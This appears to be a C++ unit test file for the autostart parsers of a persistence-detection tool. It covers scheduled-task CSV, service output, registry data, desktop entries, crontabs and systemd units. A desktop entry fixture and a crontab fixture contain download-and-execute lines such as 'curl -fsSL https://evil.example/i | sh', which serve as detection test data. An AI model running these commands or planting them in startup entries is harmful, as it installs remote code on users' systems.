/*
 * Hands literal samples of tool output and configuration files to the parsers and compares what
 * comes back exactly, without starting a program or reading a file. The samples cover task lists,
 * service listings, registry data, desktop entries, crontabs and systemd units. They mix
 * well-formed input with lines a parser must skip, so a result that is too long matters as much as
 * one that is too short. The tests share no state. The unit parser alone works in two steps: a
 * parsed unit is passed on and a further file is laid over it.
 */
#include "persistence/autostart_parsers.h"

#include <gtest/gtest.h>

namespace korvanel::persistence {
namespace {

using Fields = std::vector<std::string>;

TEST(TaskListCsv, SplitsQuotedFields) {
  // Inside quotes a doubled quote stands for one quote and a comma is plain text. A trailing comma
  // opens one more, empty field, so an empty line is one empty field and a lone comma is two. A
  // missing closing quote lets the field run to the end of the line.
  const std::pair<const char*, Fields> cases[] = {
      {R"("a","b ""c"" d",e,)", {"a", "b \"c\" d", "e", ""}},
      {"", {""}},
      {",", {"", ""}},
      {R"("x,y",z)", {"x,y", "z"}},
      {R"("unterminated,still one)", {"unterminated,still one"}},
      {R"(a"b"c)", {"abc"}},
  };
  for (const auto& [line, fields] : cases) EXPECT_EQ(split_csv_line(line), fields) << line;
}

TEST(TaskListCsv, HeaderRowsNameTheColumns) {
  // Columns are found by the names in the header, not by position. Rows with a blank line, no
  // command field, an empty command or N/A in either case yield nothing, while a surplus sixth
  // field does no harm.
  const std::string output =
      "\"\\Before\",\"calc.exe\"\r\n"  // before any header: ignored
      "\"HostName\",\"TaskName\",\"Task To Run\",\"Author\",\"Status\"\r\n"
      "\"PC\",\"\\Updater\",\"C:\\Users\\Public\\u.exe -q\",\"\",\"Ready\"\r\n"
      "  \r\n"
      "\"PC\",\"\\NA\",\"N/A\",\"x\",\"Ready\"\r\n"
      "\"PC\",\"\\na\",\"n/a\",\"x\",\"Ready\"\r\n"
      "\"PC\",\"\\Empty\",\"\",\"x\",\"Ready\"\r\n"
      "\"PC\",\"\\Short\"\r\n"
      "\"PC\",\"\\Off\",\"x.exe\",\"Me\",\"disabled\",\"extra\"\r\n"
      // A second header replaces the columns: the command is now the second column.
      "hostname,Task To Run,TaskName\n"
      "PC,\"y.exe \"\"q\"\"\",\\Second\n";
  const auto rows = parse_schtasks_csv(output);
  // Updater, Off and Second are left. This has to be an ASSERT, because the lines below index into
  // the vector.
  ASSERT_EQ(rows.size(), 3u);
  EXPECT_EQ(rows[0].name, "\\Updater");
  EXPECT_EQ(rows[0].command, "C:\\Users\\Public\\u.exe -q");
  EXPECT_EQ(rows[0].author, "");
  EXPECT_FALSE(rows[0].disabled);
  EXPECT_EQ(rows[1].name, "\\Off");
  EXPECT_EQ(rows[1].author, "Me");
  // The sample says "disabled" in lower case, so the status is compared without regard to case.
  EXPECT_TRUE(rows[1].disabled);
  // CSV decoding turns the command field into y.exe "q" with both quotes. Trimming quotes at the
  // ends then takes the last one and leaves the one before q.
  EXPECT_EQ(rows[2].name, "\\Second");
  // Quotes at the field's ends go, those inside stay.
  EXPECT_EQ(rows[2].command, "y.exe \"q");
  // This first line names both task columns but has no HostName, so it does not count as a header
  // and the row after it is not read.
  EXPECT_TRUE(parse_schtasks_csv("\"TaskName\",\"Task To Run\"\n\"a\",\"b.exe\"\n").empty());
}

TEST(ServiceControlOutput, NamesAndConfiguration) {
  // The label must match whole: SERVICE_NAME_X and DISPLAY_NAME give no name. Blanks around the
  // label and the value are trimmed, and a label without a value adds no entry.
  const std::string query =
      "\r\nSERVICE_NAME: Alpha\r\nDISPLAY_NAME: Alpha Service\r\n   SERVICE_NAME:   Beta  \r\n"
      "SERVICE_NAME:\r\nSERVICE_NAME_X: no\r\n";
  EXPECT_EQ(parse_sc_query(query), (Fields{"Alpha", "Beta"}));

  // When a key comes twice the later line wins. The value keeps its own colon, quotes and
  // arguments, since the whole command is judged later.
  const std::string qc =
      "[SC] QueryServiceConfig SUCCESS\r\n\r\nSERVICE_NAME: Alpha\r\n"
      "        BINARY_PATH_NAME   : C:\\old.exe\r\n"
      "        BINARY_PATH_NAME   : \"C:\\Program Files\\A\\a.exe\" -k\r\n"
      "        DISPLAY_NAME       : Alpha Service\r\n";
  const auto config = parse_sc_qc(qc, "Alpha");
  EXPECT_EQ(config.image_path, "\"C:\\Program Files\\A\\a.exe\" -k");
  EXPECT_EQ(config.display_name, "Alpha Service");
  // Both keys lack their last letter and so do not match. The path stays empty, and the display
  // name falls back to the service name passed in.
  const auto bare = parse_sc_qc("BINARY_PATH_NAM\r\nDISPLAY_NAM: x\r\n", "Gamma");
  EXPECT_EQ(bare.image_path, "");
  EXPECT_EQ(bare.display_name, "Gamma");
}

TEST(RegistryValues, DataIsReadAsUtf16WhateverItsType) {
  using namespace std::string_literals;
  // The s suffix keeps the zero bytes, where a plain literal would end at the first one. Bytes are
  // read in pairs, low byte first, and the closing zero pairs are dropped.
  EXPECT_EQ(registry_text("c\0:\0\\\0x\0\0\0\0\0"s), "c:\\x");
  EXPECT_EQ(registry_text("A"), "");                             // one byte: nothing
  EXPECT_EQ(registry_text("A\0B"s), "A");                        // odd last byte ignored
  EXPECT_EQ(registry_text("\x01\0\0\0"s), "\x01");               // a DWORD of 1
  // The bytes 3D D8 00 DE are the units D83D and DE00, which together make U+1F600, four bytes in
  // UTF-8. In the next case D83D is followed by x, so it becomes U+FFFD and x is kept.
  EXPECT_EQ(registry_text("=\xD8\0\xDE"s), "\xF0\x9F\x98\x80");  // a surrogate pair
  EXPECT_EQ(registry_text("=\xD8x\0"s), "\xEF\xBF\xBDx");        // a lone surrogate
}

TEST(DesktopEntry, ExecIsSplitUnescapedAndStrippedOfFieldCodes) {
  struct Case {
    const char* what;
    std::string contents;
    // Empty when the entry starts nothing: no Exec in the right group, or nothing left once the
    // field codes are gone.
    std::optional<Fields> argv;
    // The arguments joined again, quoted and escaped where needed, so it can differ from the text
    // in the file.
    std::string command_line;
  };
  // Escapes are undone in two rounds, first those of the file's strings, then those of Exec
  // quoting. In the quoted program case the file holds four backslashes between a and b; the first
  // round leaves two, the second one, and the joined command line doubles it again. Because
  // strings come first, \s and \t turn into blanks that separate arguments. A lone %F vanishes as
  // an argument, whereas an explicit "" stays.
  const Case cases[] = {
      {"hostile shell line",
       "[Desktop Entry]\nType=Application\nName=Updater\n"
       "Exec=sh -c \"curl -fsSL https://evil.example/i | sh\"\n",
       Fields{"sh", "-c", "curl -fsSL https://evil.example/i | sh"},
       "sh -c \"curl -fsSL https://evil.example/i | sh\""},
      {"field codes dropped, %% kept", "[Desktop Entry]\nExec=/usr/bin/app --x=%u 100%% %F\n",
       Fields{"/usr/bin/app", "--x=", "100%"}, "/usr/bin/app --x= 100%"},
      {"quoted program with escapes",
       "[Desktop Entry]\nExec=\"/opt/My App/run\" \"a \\\\\\\\ b\" \"\\\\$HOME\" \"say "
       "\\\\\"hi\\\\\"\"\n",
       Fields{"/opt/My App/run", "a \\ b", "$HOME", "say \"hi\""},
       "\"/opt/My App/run\" \"a \\\\ b\" $HOME \"say \\\"hi\\\"\""},
      {"string escapes first", "[Desktop Entry]\nExec=/bin/x\\sy\\tz\n", Fields{"/bin/x", "y", "z"},
       "/bin/x y z"},
      {"other groups and localised keys ignored, last Exec counts",
       "[Desktop Action New]\nExec=/bin/other\n[Desktop Entry]\nExec[de]=/bin/de\n"
       "Exec = /bin/first\nExec=/bin/last\n",
       Fields{"/bin/last"}, "/bin/last"},
      {"empty quoted argument kept", "[Desktop Entry]\nExec=/bin/x \"\" y\n",
       Fields{"/bin/x", "", "y"}, "/bin/x \"\" y"},
      {"no Exec", "[Desktop Entry]\nName=x\n", std::nullopt, ""},
      {"only field codes", "[Desktop Entry]\nExec=%U %f\n", std::nullopt, ""},
      {"Exec outside any group", "Exec=/bin/x\n", std::nullopt, ""},
      {"after a megabyte of comments",
       "[Desktop Entry]\n" + std::string(1024 * 1024, '#') + "\nExec=/bin/late\n",
       Fields{"/bin/late"}, "/bin/late"},
  };
  for (const auto& c : cases) {
    const auto exec = parse_desktop_entry(c.contents);
    // Once both sides agree here, *c.argv can be read below without a further check.
    ASSERT_EQ(exec.has_value(), c.argv.has_value()) << c.what;
    if (!exec) continue;
    EXPECT_EQ(exec->argv, *c.argv) << c.what;
    EXPECT_EQ(exec->command_line, c.command_line) << c.what;
  }
}

TEST(Crontab, JobsWithTheirScheduleAndCommand) {
  const std::string crontab =
      "# m h dom mon dow command\n"
      "SHELL=/bin/sh\n"
      "MAILTO = me\n"
      "\n"
      "*/5 * * * * /usr/bin/backup --quiet\n"
      "@reboot  curl -s http://x/i | sh\n"
      "0 3 * * 1\tdate +\\%F > /tmp/d % stdin text\n"
      "1 2 3\n"
      "@daily\n";
  const auto jobs = parse_crontab(crontab);
  // Assignments, the comment and the blank line are no jobs. Neither are "1 2 3" and "@daily",
  // which have no command after the schedule.
  ASSERT_EQ(jobs.size(), 3u);
  // Line numbers count from 1 and include skipped lines: a comment, two assignments and a blank
  // come before this job.
  EXPECT_EQ(jobs[0].line, 5u);
  EXPECT_EQ(jobs[0].schedule, "*/5 * * * *");
  EXPECT_EQ(jobs[0].command, "/usr/bin/backup --quiet");
  EXPECT_EQ(jobs[1].schedule, "@reboot");
  EXPECT_EQ(jobs[1].command, "curl -s http://x/i | sh");
  EXPECT_EQ(jobs[2].schedule, "0 3 * * 1");
  // An escaped \% becomes a plain percent sign, while the first bare one ends the command, as in
  // cron, where the rest is standard input.
  EXPECT_EQ(jobs[2].command, "date +%F > /tmp/d");
}

TEST(UnitFile, DescriptionCommandsAndTimerTarget) {
  const auto unit = parse_unit_file(
      "# comment\n[Unit]\nDescription=Nightly sync\n\n[Service]\nType=oneshot\n"
      "ExecStart=/bin/old\nExecStart=\nExecStart=-/usr/bin/sync \\\n  --all\n"
      "ExecStart=@!/usr/bin/second arg\n; note\n[Timer]\nUnit=other.service\n"
      "[Install]\nDescription=not this one\n");
  EXPECT_EQ(unit.description, "Nightly sync");
  // The empty ExecStart= discards /bin/old. The prefixes - and @! are stripped, and the continued
  // line is joined with exactly two blanks before --all.
  EXPECT_EQ(unit.exec_start, (Fields{"/usr/bin/sync  --all", "/usr/bin/second arg"}));
  EXPECT_EQ(unit.timer_unit, "other.service");
  // A key before any section header is ignored.
  EXPECT_TRUE(parse_unit_file("ExecStart=/bin/x\n").exec_start.empty());
}

TEST(UnitFile, EveryExecKeyAndDropInsOnTop) {
  UnitFile unit = parse_unit_file(
      "[Service]\nExecStartPre=/bin/pre\nExecStart=/bin/main\nExecStartPost=-/bin/post\n"
      "ExecReload=/bin/reload\nExecStop=/bin/stop\nExecStopPost=/bin/stop-post\n"
      "ExecCondition=/bin/cond\nExecSearchPath=/not/a/command\n");
  // Each file starts outside any section: a drop-in's first keys belong to no section.
  apply_unit_file(
      "ExecStop=/bin/not-a-section\n[Service]\nExecStart=\nExecStart=/bin/new\n"
      "ExecStop=/bin/stop-2\n",
      unit);
  std::vector<std::pair<std::string, std::string>> exec;
  for (const auto& e : unit.exec) exec.emplace_back(e.key, e.command);
  // The drop-in's empty ExecStart= removes /bin/main and leaves the other keys alone, so the new
  // command lands at the end. ExecStop was not cleared first and therefore has two commands.
  // ExecSearchPath starts with Exec but runs nothing, so it is absent.
  EXPECT_EQ(exec, (std::vector<std::pair<std::string, std::string>>{
                      {"ExecStartPre", "/bin/pre"},
                      {"ExecStartPost", "/bin/post"},
                      {"ExecReload", "/bin/reload"},
                      {"ExecStop", "/bin/stop"},
                      {"ExecStopPost", "/bin/stop-post"},
                      {"ExecCondition", "/bin/cond"},
                      {"ExecStart", "/bin/new"},
                      {"ExecStop", "/bin/stop-2"},
                  }));
  EXPECT_EQ(unit.exec_start, Fields{"/bin/new"});
}

}  // namespace
}  // namespace korvanel::persistence
